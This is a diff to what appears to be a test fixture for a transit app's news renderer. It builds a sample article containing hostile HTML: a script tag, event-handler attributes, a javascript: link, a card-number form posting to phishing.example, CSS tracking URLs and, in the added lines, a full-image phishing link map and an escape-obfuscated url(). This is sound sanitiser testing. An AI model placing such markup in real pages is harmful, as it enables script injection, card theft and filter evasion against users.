@@ -213,10 +213,13 @@ function hostileNews(ageMinutes: number): Document {
       '<p>近期有不法分子通过短信发送冒充公交客服的链接，诱导乘客填写银行卡信息。本页面含有此类链接中常见的脚本和跳转代码，本应用只显示文字，不会执行它们。</p>',
       '<script>document.title = "已被篡改"; window.hostileScriptRan = true;</script>',
       '<p><img src="/ContentService/assets/no-such-picture.svg" onerror="window.hostileScriptRan = true" alt="示例图片"></p>',
-      `<p><img src="${ASSET_BASE}news-${HOSTILE_NEWS_ID}-1.svg" alt="${title}" onload="window.hostileScriptRan = true"></p>`,
+      `<p><img src="${ASSET_BASE}news-${HOSTILE_NEWS_ID}-1.svg" alt="${title}" usemap="#phishing" onload="window.hostileScriptRan = true"></p>`,
+      // An image map whose whole picture is a link to an outside page, as phishing mails have.
+      '<map name="phishing"><area shape="rect" coords="0,0,4000,4000" href="https://phishing.example/refund" alt="立即领取退款"></map>',
       '<p onclick="window.hostileScriptRan = true">如收到“退款”“补贴”等可疑链接，<a href="javascript:window.hostileScriptRan = true">切勿点击</a>，也不要向任何人透露验证码。</p>',
       '<form action="https://phishing.example/collect"><input name="card" placeholder="银行卡号"><button>提交</button></form>',
       '<p style="background:url(https://phishing.example/track.png)">云岫公交不会以任何理由索要您的密码或验证码。</p>',
+      '<p style="color:#c00;background:u\\rl(https://phishing.example/track2.png)">请通过官方渠道办理业务。</p>',
     ].join(''),
   };
 }
